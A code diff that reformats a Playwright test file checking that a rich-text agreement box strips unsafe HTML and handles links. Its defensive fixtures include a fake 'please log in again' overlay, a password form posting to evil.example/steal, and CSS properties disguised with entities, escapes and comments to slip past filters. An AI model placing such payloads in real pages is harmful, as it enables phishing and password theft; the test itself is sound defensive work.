@@ -31,7 +31,12 @@ function inspect(page: Page) {
       positioned: inside.filter((el) => !['static', 'relative'].includes(getComputedStyle(el).position)).length,
       raised: inside.filter((el) => getComputedStyle(el).zIndex !== 'auto').length,
       classes: inside.filter((el) => el.hasAttribute('class') || el.hasAttribute('id')).length,
-      links: [...box.querySelectorAll('a')].map((a) => ({ text: a.textContent, href: a.getAttribute('href'), target: a.getAttribute('target'), rel: a.getAttribute('rel') })),
+      links: [...box.querySelectorAll('a')].map((a) => ({
+        text: a.textContent,
+        href: a.getAttribute('href'),
+        target: a.getAttribute('target'),
+        rel: a.getAttribute('rel'),
+      })),
       inline: inside.map((el) => el.getAttribute('style')).filter(Boolean),
     }
   })
@@ -43,7 +48,10 @@ describe('the agreement text', () => {
   it.each<[string, string]>([
     ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">官方通知：请重新登录</div>'],
     ['an absolute and a sticky box', '<div style="position:absolute;top:0;left:0">甲</div><div style="position: sticky; top: 0">乙</div>'],
-    ['a form that posts a password abroad', '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="请输入密码"><button>登录</button></form>'],
+    [
+      'a form that posts a password abroad',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="请输入密码"><button>登录</button></form>',
+    ],
     ['a position hidden by an entity', '<div style="pos&#x69;tion: fixed; top: 0; z-&#105;ndex: 9">丙</div>'],
     ['a position hidden by a CSS escape', '<div style="p\\osition: fixed; top: 0">丁</div>'],
     ['a position hidden by a comment', '<div style="position:/**/fixed; z-index:/**/9">戊</div>'],
@@ -89,7 +97,9 @@ describe('the agreement text', () => {
     expect((await inspect(page)).links).toEqual([{ text: '官网', href: 'https://www.example.com/terms', target: '_blank', rel: 'noopener noreferrer' }])
     await page.locator('.rich-text').getByRole('link', { name: '官网' }).click()
     expect(page.url()).toBe(url)
-    expect(await page.evaluate(() => window.__standins!.calls.filter((call) => call.name === 'openURL').map((call) => call.args))).toEqual([['https://www.example.com/terms']])
+    expect(await page.evaluate(() => window.__standins!.calls.filter((call) => call.name === 'openURL').map((call) => call.args))).toEqual([
+      ['https://www.example.com/terms'],
+    ])
   })
 
   it('keeps the type, colour and spacing of a rich text', async () => {
